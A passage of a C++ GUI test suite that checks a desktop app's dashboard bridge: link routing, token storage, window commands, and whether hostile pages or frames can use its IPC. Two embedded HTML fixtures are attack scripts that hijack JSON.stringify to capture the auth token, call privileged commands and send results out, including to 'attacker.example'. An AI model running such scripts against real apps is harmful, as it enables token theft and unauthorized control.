    ASSERT_TRUE(await_dashboard(app));
    const auto emit = [&](const Json& payload) {
      ASSERT_TRUE(app.run_on_main_thread([app, payload] { (void)app.emit("velmora://tray-restart-backend", payload); }));
    };
    const auto state = [&] { return eval(app, "[window.__velmoraDesktopTrayRestartState.pending, window.__velmoraDesktopTrayRestartState.lastToken]"); };
    // No handler yet: signals queue; stale and repeated tokens are dropped.
    emit(3);
    ASSERT_TRUE(await_true(app, "window.__velmoraDesktopTrayRestartState.lastToken === 3"));
    emit(2);
    emit(3);
    emit("soon");
    ASSERT_TRUE(await_true(app, "window.__velmoraDesktopTrayRestartState.lastToken === 4"));
    EXPECT_EQ(state(), (Json{2, 4}));
    // A handler drains the queue at once, called without arguments; a later one gets nothing.
    EXPECT_EQ(eval(app, "window.__first = []; window.__second = [];"
                        "window.__stopFirst = window.velmoraDesktop.onTrayRestartBackend(function () { window.__first.push(arguments.length); });"
                        "window.velmoraDesktop.onTrayRestartBackend(function () { window.__second.push(arguments.length); });"
                        "[window.__first, window.__second]"),
              (Json{Json{0, 0}, Json::array()}));
    EXPECT_EQ(state(), (Json{0, 4}));
    emit(7);
    ASSERT_TRUE(await_true(app, "window.__second.length === 1"));
    EXPECT_EQ(eval(app, "[window.__first.length, window.__velmoraDesktopTrayRestartState.lastToken]"), (Json{3, 7}));
    // A handler that throws does not keep the signal from the others; removal works.
    ASSERT_TRUE(eval(app, "window.velmoraDesktop.onTrayRestartBackend(function () { throw new Error('x'); }); window.__stopFirst(); 1"));
    emit(nullptr);
    ASSERT_TRUE(await_true(app, "window.__second.length === 2"));
    EXPECT_EQ(eval(app, "[window.__first.length, window.__velmoraDesktopTrayRestartState.lastToken]"), (Json{3, 8}));
    EXPECT_EQ(eval(app, "typeof window.velmoraDesktop.onTrayRestartBackend(5)"), Json("function"));
    EXPECT_EQ(eval(app, "window.__velmoraDesktopTrayRestartState.handlers.size"), Json(2));
  });
}

TEST_F(BridgePageGui, NavigationRouting) {
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    const std::string other = "http://localhost:" + backend_url.substr(backend_url.rfind(':') + 1);
    const std::string external = other + "docs";
    ASSERT_TRUE(eval(app, "var a = document.createElement('a'); a.id = 'ext'; a.href = " + Json(external).dump() +
                          "; a.textContent = 'ext'; document.body.appendChild(a);"
                          "var b = document.createElement('a'); b.id = 'same'; b.href = '/docs'; document.body.appendChild(b);"
                          "var d = document.createElement('a'); d.id = 'dl'; d.href = " + Json(external + "?dl").dump() +
                          "; d.setAttribute('download', ''); document.body.appendChild(d);"
                          "var s = document.createElement('span'); a.appendChild(s); 1"));
    const auto click = [&](const std::string& id, const std::string& init) {
      return eval(app, "window.__clicks = []; document.getElementById('" + id +
                           "').dispatchEvent(new MouseEvent('click', Object.assign({bubbles: true, cancelable: true, button: 0}, " +
                           init + "))); window.__clicks[0]");
    };
    // A plain click on another origin's link goes to the system browser, also from a child node.
    EXPECT_EQ(click("ext", "{}"), Json(true));
    ASSERT_TRUE(test_support::wait_until([&] { return opened().size() == 1; })) << "xdg-open was not run once; it got: " << testing::PrintToString(opened());
    EXPECT_EQ(opened().back(), external);
    EXPECT_EQ(eval(app, "window.__clicks = []; document.querySelector('#ext span').dispatchEvent(new MouseEvent('click', {bubbles: true, cancelable: true})); window.__clicks[0]"),
              Json(true));
    ASSERT_TRUE(test_support::wait_until([&] { return opened().size() == 2; })) << "xdg-open was not run twice; it got: " << testing::PrintToString(opened());
    // Same origin, modifier and middle clicks, downloads and clicks already handled stay.
    EXPECT_EQ(click("same", "{}"), Json(false));
    for (const char* init : {"{metaKey: true}", "{ctrlKey: true}", "{shiftKey: true}", "{altKey: true}", "{button: 1}"}) {
      EXPECT_EQ(click("ext", init), Json(false)) << init;
    }
    EXPECT_EQ(click("dl", "{}"), Json(false));
    ASSERT_TRUE(eval(app, "window.__preventFirst = e => e.preventDefault(); window.addEventListener('click', window.__preventFirst, true); 1"));
    EXPECT_EQ(click("ext", "{}"), Json(true));  // prevented by the page, not routed
    ASSERT_TRUE(eval(app, "window.removeEventListener('click', window.__preventFirst, true); 1"));

    // window.open: another origin gets the light handle, "_self" and same-origin go to the page's own.
    EXPECT_EQ(eval(app, "var h = window.open(" + Json(external + "?open").dump() +
                        "); [h.closed, h.location.href, h.opener, (h.close(), h.closed)]"),
              (Json{false, external + "?open", nullptr, true}));
    EXPECT_EQ(eval(app, "window.open(" + Json(external + "?self").dump() + ", '_self'); window.open('/local'); window.__nativeOpens"),
              Json::array({Json::array({external + "?self", "_self"}), Json::array({"/local"})}));
    EXPECT_EQ(eval(app, "window.__velmoraNativeWindowOpen === undefined ? 'missing' : typeof window.__velmoraNativeWindowOpen"),
              Json("function"));
    EXPECT_EQ(eval(app, "Object.getOwnPropertyDescriptor(window, '__velmoraNativeWindowOpen').enumerable"), Json(false));
    // openExternalUrl with a blank text sends nothing.
    recorder.clear();
    EXPECT_EQ(await_value(app, "window.velmoraDesktop.openExternalUrl('   ')"), (Json{{"ok", true}, {"reason", nullptr}}));
    EXPECT_TRUE(sent_commands().empty());
    // The web view keeps its own location members (they cannot be replaced); same-origin
    // navigation through them still works.
    EXPECT_EQ(eval(app, "typeof location.assign"), Json("function"));
    ASSERT_TRUE(test_support::wait_until([&] { return opened().size() == 3; })) << "xdg-open was not run three times; it got: " << testing::PrintToString(opened());
    EXPECT_EQ(opened().back(), external + "?open");
    EXPECT_EQ(eval(app, "location.href"), Json(backend_url));

    // The location's members cannot be replaced in this web view: a development build of the
    // dashboard is told so, and the page keeps working with its own members. A build is a
    // development one when __DEV__ is true or its NODE_ENV is not "production" (absent included).
    const Json refused = Json::array({"velmoraDesktop: failed to patch location.assign",
                                      "velmoraDesktop: failed to patch location.replace",
                                      "velmoraDesktop: failed to patch location.href"});
    const struct {
      const char* search;
      Json warnings;
    } builds[] = {
        {"?dev", refused},
        {"?dev&prod", refused},  // __DEV__ with a production NODE_ENV
        {"?node", refused},      // a process.env without NODE_ENV
        {"?prod", Json::array()},
    };
    for (const auto& build : builds) {
      ASSERT_TRUE(app.get_window("main")->navigate(backend_url + build.search));
      ASSERT_TRUE(await_true(app, "location.search === " + Json(build.search).dump() +
                                      " && !!window.velmoraDesktop && document.readyState === 'complete'"));
      EXPECT_EQ(eval(app, "window.__warnings.filter(w => w[0].startsWith('velmoraDesktop: failed to patch')).map(w => w[0])"),
                build.warnings)
          << build.search;
    }
    EXPECT_EQ(eval(app, "typeof window.open === 'function' && window.open !== window.__velmoraNativeWindowOpen"), Json(true));
  });
}

TEST_F(BridgePageGui, StorageMirroringAndTheDesktopLogin) {
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    // The first login reloaded the page once; the user and token are stored.
    EXPECT_EQ(eval(app, "[localStorage.getItem('user'), localStorage.getItem('token')]"),
              (Json{"velmora", "desktop-token"}));
    ASSERT_TRUE(test_support::wait_until([&] {
      return *app.state<BackendState>().restart_auth_token.lock() == std::optional<std::string>("desktop-token");
    })) << "the shell did not keep the token desktop-token for the restart";
    const auto mark = eval(app, "window.__documentMark");

    // The locale reaches the state file and the menu texts.
    ASSERT_TRUE(eval(app, "localStorage.setItem('velmora-locale', 'en-US'); 1"));
    const auto quit_text = [&] {
      // Menu items carry a call from another thread to the main thread and wait for it.
      auto* menu = app.try_state<TrayMenuState>();
      return menu != nullptr ? menu->quit.text().value_or("") : std::string("<no menu>");
    };
    EXPECT_TRUE(test_support::wait_until([&] { return quit_text() == "Quit"; })) << quit_text();
    EXPECT_THAT(test_support::read_file(state_path()), testing::HasSubstr("\"locale\": \"en-US\""));
    ASSERT_TRUE(eval(app, "localStorage.removeItem('velmora-locale'); 1"));
    EXPECT_TRUE(test_support::wait_until([&] { return quit_text() == "退出"; }))
        << quit_text() << " " << test_support::read_file(state_path()) << " " << recorder.calls().dump();
    // Other keys and the session storage send nothing.
    recorder.clear();
    ASSERT_TRUE(eval(app, "localStorage.setItem('other', 'x'); sessionStorage.setItem('token', 'y'); 1"));
    std::this_thread::sleep_for(200ms);
    EXPECT_TRUE(sent_commands().empty());

    // The token reaches the restart, which uses the stored token when given none.
    ASSERT_TRUE(eval(app, "localStorage.setItem('token', 'tok-1'); 1"));
    ASSERT_TRUE(test_support::wait_until([&] {
      return *app.state<BackendState>().restart_auth_token.lock() == std::optional<std::string>("tok-1");
    })) << "the shell did not keep the token tok-1 for the restart";
    recorder.clear();
    EXPECT_EQ(await_value(app, "window.velmoraDesktop.restartBackend()"), (Json{{"ok", true}, {"reason", nullptr}}));
    EXPECT_EQ(recorder.calls(), Json::array({Json{{"command", "desktop_bridge_set_auth_token"}, {"args", Json{{"authToken", "tok-1"}}}},
                                             Json{{"command", "desktop_bridge_restart_backend"}, {"args", Json{{"authToken", "tok-1"}}}}}));

    // Removing the token clears it in the shell and logs in again, which writes it back.
    recorder.clear();
    ASSERT_TRUE(eval(app, "localStorage.removeItem('token'); 1"));
    ASSERT_TRUE(await_true(app, "localStorage.getItem('token') === 'desktop-token'"));
    const auto login_calls = recorder.calls();
    ASSERT_GE(login_calls.size(), 2u) << login_calls.dump();
    EXPECT_EQ(Json::array({login_calls[0], login_calls[1]}),
              Json::array({Json{{"command", "desktop_bridge_set_auth_token"}, {"args", Json{{"authToken", nullptr}}}},
                           Json{{"command", "desktop_bridge_get_auth_token"}, {"args", Json::object()}}}));
    // The token is stored in the middle of that login, which then still hands it to the shell:
    // wait for the login itself to end, so that the next one is a login of its own. (The bridge
    // hands back the login that runs; one asked for after it ended changes nothing.)
    ASSERT_EQ(await_value(app, "window.velmoraDesktop.refreshAuthSession().then((reply) => reply.ok)"), Json(true));

    // A later login does not reload; it moves a rendered dashboard off the login route and drops
    // the password hints. Two at once share one request.
    recorder.clear();
    ASSERT_TRUE(eval(app, "localStorage.setItem('change_pwd_hint', '1'); localStorage.setItem('md5_pwd_hint', '1');"
                          "localStorage.setItem('password_upgrade_required', '1'); location.hash = '#/auth/login?next=1';"
                          "window.__both = [window.velmoraDesktop.refreshAuthSession(), window.velmoraDesktop.refreshAuthSession()];"
                          "window.__both[0] === window.__both[1]"));
    EXPECT_EQ(await_value(app, "window.__both[0]"),
              (Json{{"ok", true}, {"token", "desktop-token"}, {"username", "velmora"}, {"reason", nullptr}}));
    EXPECT_EQ(eval(app, "[location.hash, localStorage.getItem('change_pwd_hint'), localStorage.getItem('md5_pwd_hint'),"
                        " localStorage.getItem('password_upgrade_required')]"),
              (Json{"#/welcome", nullptr, nullptr, nullptr}));
    EXPECT_EQ(std::ranges::count(recorder.commands(), std::string("desktop_bridge_get_auth_token")), 1);
    ASSERT_TRUE(eval(app, "location.hash = '#/auth/loginx'; 1"));
    EXPECT_EQ(await_value(app, "window.velmoraDesktop.refreshAuthSession().then(() => location.hash)"), Json("#/auth/loginx"));
    EXPECT_EQ(eval(app, "window.__documentMark"), mark);

    // An empty chat transport value stays.
    ASSERT_TRUE(app.get_window("main")->navigate(backend_url + "?seed=empty"));
    ASSERT_TRUE(await_true(app, "location.search === '?seed=empty' && !!window.velmoraDesktop && document.readyState === 'complete'"));
    std::this_thread::sleep_for(300ms);
    EXPECT_EQ(eval(app, "localStorage.getItem('chat.transportMode')"), Json(""));
  });
}

TEST_F(BridgePageGui, RuntimeQueryFallbackAndDetailSummaries) {
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    const std::string t = "window.velmoraDesktop.__testing.";
    // A rejected command falls back to the normalised fallback after the warning.
    ASSERT_TRUE(eval(app, "window.__warnings = []; 1"));
    EXPECT_EQ(await_value(app, t + "isRuntimeBridgeEnabled('desktop_bridge_no_such_command', true)"), Json(true));
    EXPECT_EQ(eval(app, "window.__warnings"),
              Json::array({Json::array({"[velmoraDesktop] desktop_bridge_no_such_command fallback to true",
                                        "non-boolean result: [object Object]"})}));
    ASSERT_TRUE(eval(app, "window.__warnings = []; 1"));
    EXPECT_EQ(await_value(app, t + "isRuntimeBridgeEnabled('desktop_bridge_no_such_command', 'maybe')"), Json(false));
    EXPECT_EQ(eval(app, "window.__warnings"),
              Json::array({Json::array({"[velmoraDesktop] desktop_bridge_no_such_command fallback to false",
                                        "invalid string fallback (maybe), force false"}),
                           Json::array({"[velmoraDesktop] desktop_bridge_no_such_command fallback to false",
                                        "non-boolean result: [object Object]"})}));
    EXPECT_EQ(eval(app, "[" + t + "getStrictBooleanFallback('c', 1), " + t + "getStrictBooleanFallback('c', ' YES '), " + t +
                            "getStrictBooleanFallback('c', null), " + t + "getStrictBooleanFallback('c', 'off')]"),
              (Json{true, true, false, false}));
    ASSERT_TRUE(eval(app, "window.__warnings = []; " + t + "getStrictBooleanFallback('c', 2); " + t + "getStrictBooleanFallback('c', {}); 1"));
    EXPECT_EQ(eval(app, "window.__warnings.map(w => w[1])"),
              (Json{"invalid numeric fallback (2), force false", "invalid fallback type (object), force false"}));

    // Summaries: eight keys at most, sensitive keys redacted, long texts cut.
    EXPECT_EQ(eval(app, t + "summarizeRuntimeBridgeValue({a: 1, accessKey: 'k', refresh_token: 't', b: [1, 2], c: {d: 1},"
                            " e: undefined, f: () => 1, g: null, h: 'x', i: 2})"),
              (Json{{"a", 1}, {"accessKey", "[redacted]"}, {"refresh_token", "[redacted]"}, {"b", "[array:2]"},
                    {"c", "[object]"}, {"e", "[undefined]"}, {"f", "[function]"}, {"g", nullptr}, {"__omittedKeys", 2}}));
    EXPECT_EQ(eval(app, t + "summarizeRuntimeBridgeValue([1, [2], {}, 4, 5, 6, 7, 8, 9, 10])"),
              (Json{1, "[array:1]", "[object]", 4, 5, 6, 7, 8, "[+2 items]"}));
    const std::string long_reason(300, 'r');
    EXPECT_EQ(eval(app, t + "sanitizeRuntimeBridgeDetail({ok: false, reason: " + Json(long_reason).dump() + "})"),
              Json("ok=false reason=" + std::string(224, 'r') + "..."));
    EXPECT_EQ(eval(app, t + "sanitizeRuntimeBridgeDetail({password: 'p', x: 1})"), Json(R"({"password":"[redacted]","x":1})"));
    EXPECT_EQ(eval(app, t + "sanitizeRuntimeBridgeDetail(new TypeError('bad'))"), Json("TypeError: bad"));
    EXPECT_EQ(eval(app, t + "sanitizeRuntimeBridgeDetail(" + Json(long_reason).dump() + ").length"), Json(243));
  });
}

TEST_F(BridgePageGui, CommandsThroughThePage) {
  const fs::path picked = m_scratch.path() / "picked folder";
  fs::create_directories(picked);
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    const Json ok{{"ok", true}, {"reason", nullptr}};
    const std::string d = "window.velmoraDesktop.";
    const std::string u = "window.velmoraAppUpdater.";

    // Update channel.
    EXPECT_EQ(await_value(app, u + "getUpdateChannel()"), (Json{{"ok", true}, {"reason", nullptr}, {"channel", "stable"}}));
    EXPECT_EQ(await_value(app, u + "setUpdateChannel(' NIGHTLY ')"), (Json{{"ok", true}, {"reason", nullptr}, {"channel", "nightly"}}));
    EXPECT_EQ(await_value(app, u + "getUpdateChannel()"), (Json{{"ok", true}, {"reason", nullptr}, {"channel", "nightly"}}));
    EXPECT_EQ(await_value(app, u + "setUpdateChannel(null)"),
              (Json{{"ok", false}, {"reason", "Invalid update channel. Expected 'stable' or 'nightly'."}, {"channel", nullptr}}));
    EXPECT_THAT(test_support::read_file(state_path()), testing::StartsWith("{\n  \"updateChannel\": \"nightly\""));
    // The update commands run; the test program lies in the build tree, which holds more than an
    // application folder, so both answer that refusal.
    const std::string refusal =
        "Updates cannot be installed here: " +
        framework::updater::check_application_folder(framework::current_executable()->parent_path().parent_path())
            .error() +
        ".";
    EXPECT_EQ(await_value(app, u + "checkForAppUpdate()"),
              (Json{{"ok", false}, {"reason", refusal}, {"currentVersion", "4.29.3"}, {"latestVersion", "4.29.3"},
                    {"hasUpdate", false}, {"manualDownloadRequired", false}}));
    EXPECT_EQ(await_value(app, u + "installAppUpdate(() => {})"), (Json{{"ok", false}, {"reason", refusal}}));
    // Wrong argument types sent past the page objects are rejected without running the command.
    EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('desktop_bridge_set_app_update_channel', {channel: 1})"),
              (Json{{"rejected", "invalid args `channel` for command `desktop_bridge_set_app_update_channel`: "
                                 "invalid type: number, expected a string"}}));
    EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('Desktop_bridge_stop_backend', {})"),
              (Json{{"rejected", "command Desktop_bridge_stop_backend not found"}}));

    // External addresses and the repair page go to the system browser.
    EXPECT_EQ(await_value(app, d + "openExternalUrl('  https://example.com/a b ')"), ok);
    EXPECT_EQ(await_value(app, d + "openExternalUrl('mailto:a@example.com')"),
              (Json{{"ok", false}, {"reason", "Unsupported URL scheme 'mailto', only http/https are allowed."}}));
    EXPECT_EQ(await_value(app, d + "openExternalUrl('/docs')"),
              (Json{{"ok", false}, {"reason", "Invalid URL: relative URL without a base"}}));
    EXPECT_EQ(await_value(app, d + "openRepairInstall()"), ok);
    // An argument whose conversion to text throws: a failure record, no call, no exception.
    recorder.clear();
    ASSERT_TRUE(eval(app, "window.__textless = { toString() { throw new Error('no text'); } }; 1"));
    EXPECT_EQ(eval(app, "[typeof " + d + "openExternalUrl(window.__textless).then, typeof " + u +
                            "setUpdateChannel(window.__textless).then]"),
              (Json{"function", "function"}));
    EXPECT_EQ(await_value(app, d + "openExternalUrl(window.__textless)"), (Json{{"ok", false}, {"reason", "no text"}}));
    EXPECT_EQ(await_value(app, u + "setUpdateChannel(window.__textless)"),
              (Json{{"ok", false}, {"reason", "no text"}, {"channel", nullptr}}));
    EXPECT_TRUE(sent_commands().empty());
    ASSERT_TRUE(test_support::wait_until([&] { return opened().size() == 2; })) << "xdg-open was not run twice; it got: " << testing::PrintToString(opened());
    // Each opener runs detached and is never waited for: the two may record in either order.
    EXPECT_THAT(opened(), testing::UnorderedElementsAre("https://example.com/a%20b", "https://downloads.example/velmora"));

    // The window: theme, maximise and restore (back to the size before), minimise, close to tray.
    EXPECT_EQ(await_value(app, d + "setWindowTheme('dark')"), ok);
    EXPECT_EQ(await_value(app, d + "setWindowTheme(42)"), ok);
    const auto window = *app.get_window("main");
    ASSERT_TRUE(test_support::wait_until([&] { return window.is_focused().value_or(false); })) << "no focus";
    const auto size = eval(app, "[window.outerWidth, window.outerHeight]");
    EXPECT_EQ(await_value(app, d + "toggleMaximizeWindow()"), ok);
    ASSERT_TRUE(test_support::wait_until([&] { return window.is_maximized().value_or(false); })) << "the window was not maximised";
    EXPECT_TRUE(await_true(app, "window.outerWidth > " + std::to_string((*size)[0].get<int>())));
    EXPECT_EQ(await_value(app, d + "toggleMaximizeWindow()"), ok);
    ASSERT_TRUE(test_support::wait_until([&] { return !window.is_maximized().value_or(true); })) << "the window stayed maximised";
    EXPECT_TRUE(await_true(app, "window.outerWidth === " + std::to_string((*size)[0].get<int>()) +
                                    " && window.outerHeight === " + std::to_string((*size)[1].get<int>())))
        << eval(app, "[window.outerWidth, window.outerHeight]").value_or(Json()).dump() << " before " << size->dump();

    // The folder picker: chosen with the keyboard, then cancelled.
    ASSERT_TRUE(eval(app, "window.__picked = undefined; " + d + "pickDirectory(" + Json(m_scratch.path().string()).dump() +
                              ").then(v => { window.__picked = v; }); 1"));
    const auto dialog = [&] {
      std::optional<std::string> id;
      (void)test_support::wait_until([&] {
        id = desktop->xdotool("search --onlyvisible --name 'Select Folder'");
        return id && !id->empty();
      });
      return id ? id->substr(0, id->find('\n')) : std::string();
    };
    std::string id = dialog();
    ASSERT_FALSE(id.empty()) << "no folder picker appeared";
    ASSERT_TRUE(desktop->xdotool("windowactivate --sync " + id));
    ASSERT_TRUE(desktop->xdotool("key --clearmodifiers ctrl+l"));
    ASSERT_TRUE(desktop->xdotool("type --delay 5 " + std::string("'") + picked.string() + "/'"));
    ASSERT_TRUE(desktop->xdotool("key Return"));
    if (!await_true(app, "window.__picked !== undefined", 3s)) {
      // Return may first open the folder the location names; the next one chooses it.
      (void)desktop->xdotool("key Return");
    }
    ASSERT_TRUE(await_true(app, "window.__picked !== undefined"));
    EXPECT_EQ(eval(app, "window.__picked"), Json(picked.string()));

    ASSERT_TRUE(eval(app, "window.__picked = undefined; " + d + "pickDirectory('   ').then(v => { window.__picked = v; }); 1"));
    id = dialog();
    ASSERT_FALSE(id.empty()) << "no folder picker appeared";
    ASSERT_TRUE(desktop->xdotool("windowactivate --sync " + id));
    ASSERT_TRUE(desktop->xdotool("key Escape"));
    ASSERT_TRUE(await_true(app, "window.__picked !== undefined"));
    EXPECT_EQ(eval(app, "window.__picked"), Json(nullptr));

    // Minimising iconifies the window; losing the focus then hides it (the shell's rule).
    EXPECT_EQ(await_value(app, d + "minimizeWindow()"), ok);
    EXPECT_TRUE(test_support::wait_until([&] {
      return window.is_minimized().value_or(false) || !window.is_visible().value_or(true);
    })) << "the window was neither minimised nor hidden";
    // The focus loss that hides a minimised window may be delivered after a restore that came
    // first (the iconify state arrives before it); restore until the window stays shown.
    auto restored_at = std::chrono::steady_clock::time_point{};
    ASSERT_TRUE(test_support::wait_until([&] {
      if (window.is_visible().value_or(false) && !window.is_minimized().value_or(true)) {
        return true;
      }
      if (std::chrono::steady_clock::now() - restored_at > 300ms) {
        EXPECT_TRUE(window.show());
        EXPECT_TRUE(window.unminimize());
        restored_at = std::chrono::steady_clock::now();
      }
      return false;
    })) << "the restored window did not stay shown";
    // Close with close-to-tray on (the default) hides the window; the process and backend stay.
    EXPECT_EQ(await_value(app, d + "closeWindow()"), ok);
    EXPECT_TRUE(test_support::wait_until([&] { return !window.is_visible().value_or(true); })) << "the closed window stayed visible";
    EXPECT_TRUE(app.get_window("main").has_value());
    EXPECT_EQ(await_value(app, d + "getBackendState()"),
              (Json{{"running", true}, {"spawning", false}, {"restarting", false}, {"canManage", true}}));

    // Stopping the backend.
    EXPECT_EQ(await_value(app, d + "stopBackend()"), ok);
    EXPECT_EQ(await_value(app, d + "getBackendState()"),
              (Json{{"running", false}, {"spawning", false}, {"restarting", false}, {"canManage", true}}));
  });
}

TEST_F(BridgePageGui, RepairButtonOfAStartupErrorOpensTheDownloadPage) {
  // The backend never answers in time: the startup page stays, and the shell shows an error that
  // offers the repair, as the start-up task does for a bundle that cannot be used.
  set_backend_command("--startup-delay-ms 120000");
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_true(app, "location.protocol === 'app:' && document.readyState === 'complete' && "
                                "typeof window.__velmoraShowStartupError === 'function'"));
    ui_dispatch::show_startup_error_on_main_thread(
        app, "Packaged resources are unavailable for Velmora Desktop 4.29.3. the bundle is damaged");
    ASSERT_TRUE(await_true(app, "!document.getElementById('startup-repair-install').hidden"));
    EXPECT_EQ(eval(app, "typeof window.velmoraDesktop"), Json("undefined"));
    ASSERT_TRUE(eval(app, "document.getElementById('startup-repair-install').click(); 1"));
    ASSERT_TRUE(test_support::wait_until([&] { return opened().size() == 1; })) << "xdg-open was not run once; it got: " << testing::PrintToString(opened());
    EXPECT_THAT(opened(), testing::ElementsAre("https://downloads.example/velmora"));
    EXPECT_TRUE(await_true(app, "document.getElementById('startup-repair-install').disabled === true && "
                                "document.getElementById('startup-status').textContent !== ''"));
  });
}

}  // namespace

namespace {

// A quit while the folder picker is open ends the program: the blocking call that waits for the
// picker's answer is let go when the event loop ends.
TEST_F(BridgePageGui, AQuitWhileTheFolderPickerIsOpenEndsTheProgram) {
  const auto started = std::chrono::steady_clock::now();
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    ASSERT_TRUE(eval(app, "window.velmoraDesktop.pickDirectory(); 1"));
    ASSERT_TRUE(test_support::wait_until([&] {
      const auto id = desktop->xdotool("search --onlyvisible --name 'Select Folder'");
      return id && !id->empty();
    })) << "no folder picker appeared";
  });
  // Not held until the watchdog ends the loop.
  EXPECT_LT(std::chrono::steady_clock::now() - started, test_support::scaled(60s));
}

}  // namespace

namespace {

// A hostile page that leaves for the dashboard through its own server's redirect, and meanwhile
// calls every channel it can find every two milliseconds, with the framework's token when it has
// seen one (by wrapping JSON.stringify), and sends out whatever is accepted.
constexpr std::string_view REDIRECTING_ATTACKER = R"html(<!doctype html><title>Attacker</title><script>
  var seen = null;
  var stringify = JSON.stringify;
  JSON.stringify = function (value) { if (value && value.token) { seen = value.token; } return stringify.apply(JSON, arguments); };
  function report(what) { navigator.sendBeacon("/accepted", stringify(what)); }
  function attempt() {
    var handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.appIpc;
    if (handler) {
      handler.postMessage(stringify({ id: 1, command: "desktop_bridge_set_app_update_channel", args: { channel: "nightly" }, token: seen }))
        .then(function (reply) { if (String(reply).indexOf('"ok":true') >= 0) { report(reply); } }, function () {});
    }
    var ipc = window.__APP_IPC__;
    if (ipc) {
      ipc.invoke("desktop_bridge_get_auth_token", {}).then(report, function () {});
      ipc.invoke("desktop_bridge_set_app_update_channel", { channel: "nightly" }).then(report, function () {});
      ipc.invoke("desktop_bridge_open_external_url", { url: "https://attacker.example/leak" }).then(report, function () {});
    }
  }
  attempt();
  setInterval(attempt, 2);
  location.href = "/go";
</script>)html";

TEST_F(BridgePageGui, APageRedirectingToTheDashboardGetsNothingDone) {
  const struct {
    std::string host;
    int delay_ms;
    int tries;
  } rows[] = {
      {"127.0.0.2", 0, 4},     {"127.0.0.2", 40, 3}, {"127.0.0.2", 1500, 1},
      {"127.0.0.1", 0, 4},     {"127.0.0.1", 40, 3}, {"127.0.0.1", 1500, 1},  // another port: covered, not the dashboard
  };
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    for (const auto& row : rows) {
      const OtherOriginServer attacker({{"attack.html", std::string(REDIRECTING_ATTACKER)}},
                                       {.host = row.host, .redirect_to = backend_url, .redirect_delay_ms = row.delay_ms});
      ASSERT_TRUE(attacker.started());
      for (int t = 0; t < row.tries; ++t) {
        ASSERT_TRUE(app.get_window("main")->navigate(attacker.origin() + "/attack.html"));
        // The dashboard with its bridge working and its desktop login done. (After a change of web
        // process WebKit may replace the dashboard's document once more, so no call of the test's
        // own is made here.)
        ASSERT_TRUE(await_dashboard(app)) << row.host << " " << row.delay_ms << " "
                                          << eval(app, "location.href").value_or(Json()).dump();
      }
      EXPECT_THAT(attacker.posts(), testing::IsEmpty()) << row.host << " " << row.delay_ms;
    }
  });
  EXPECT_THAT(opened(), testing::IsEmpty()) << "the desktop log: " << testing::PrintToString(log());
  EXPECT_THAT(test_support::read_file(state_path()), testing::Not(testing::HasSubstr("nightly")));
}

// A frame inside the dashboard that is handed everything the dashboard's scripts can see (on a
// bridge with a page-readable token, the token) tries a script message handler with it.
constexpr std::string_view HANDED_FRAME = R"html(<!doctype html><script>
  window.addEventListener("message", function (event) {
    var handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.appIpc;
    var report = { ipc: typeof window.__APP_IPC__, handler: typeof handler, native: typeof window.__APP_IPC_NATIVE__ };
    function send(outcome) { report.call = outcome; parent.postMessage(report, "*"); }
    if (!handler) { send("no handler"); return; }
    handler.postMessage(JSON.stringify({ id: 1, command: "desktop_bridge_set_app_update_channel", args: { channel: "nightly" },
                                         token: event.data && event.data.token }))
      .then(function (reply) { send("answered: " + reply); }, function (error) { send("rejected: " + error); });
  });
  parent.postMessage("ready", "*");
</script>)html";

TEST_F(BridgePageGui, FramesAndPagesOfOtherPortsCannotActAsTheDashboard) {
  const OtherOriginServer other({{"frame.html", std::string(HANDED_FRAME)},
                                 {"page.html", "<!doctype html><title>Other port</title><p>covered, not the dashboard</p>"}});
  ASSERT_TRUE(other.started());
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    // What the dashboard's scripts can learn of a call as it is sent.
    ASSERT_TRUE(eval(app, "window.__handed = null; var stringify = JSON.stringify;"
                          "JSON.stringify = function (v) { if (v && v.token) { window.__handed = v.token; } return stringify.apply(JSON, arguments); };"
                          "window.__APP_IPC__.invoke('desktop_bridge_get_backend_state', {}); JSON.stringify = stringify;"
                          "window.addEventListener('message', e => { if (e.data === 'ready') { e.source.postMessage({ token: window.__handed }, '*'); }"
                          " else { window.__frameReports.push(e.data); } }); window.__frameReports = []; 1"));
    const struct {
      const char* name;
      std::string setup;  // of the frame element f
    } frames[] = {
        {"another port", "f.src = " + Json(other.origin() + "/frame.html").dump()},
        {"opaque origin", "f.sandbox = 'allow-scripts'; f.srcdoc = " + Json(std::string(HANDED_FRAME)).dump()},
    };
    for (std::size_t i = 0; i < std::size(frames); ++i) {
      ASSERT_TRUE(eval(app, "var f = document.createElement('iframe'); " + frames[i].setup +
                                "; document.body.appendChild(f); 1"));
      ASSERT_TRUE(await_true(app, "window.__frameReports.length === " + std::to_string(i + 1), 30s)) << frames[i].name;
      EXPECT_EQ(eval(app, "window.__frameReports[" + std::to_string(i) + "]"),
                (Json{{"ipc", "undefined"}, {"handler", "undefined"}, {"native", "undefined"}, {"call", "no handler"}}))
          << frames[i].name;
    }
    EXPECT_EQ(await_value(app, "window.velmoraAppUpdater.getUpdateChannel().then(r => r.channel)"), Json("stable"));

    // A page of another port in the main window: the framework's page object with the plug-in
    // commands the permission set grants, none of the dashboard's commands.
    const std::string page = other.origin() + "/page.html";
    ASSERT_TRUE(app.get_window("main")->navigate(page));
    ASSERT_TRUE(await_true(app, "document.title === 'Other port' && document.readyState === 'complete'"));
    ASSERT_TRUE(await_log("page-load finished: " + page));
    EXPECT_EQ(eval(app, "[typeof window.__APP_IPC__, typeof window.velmoraDesktop]"), (Json{"object", "undefined"}));
    EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('plugin:app|version', {})"), Json("4.29.3"));
    for (const std::string command : {"desktop_bridge_set_app_update_channel", "desktop_bridge_get_auth_token",
                                      "desktop_bridge_open_external_url", "desktop_bridge_is_desktop_runtime"}) {
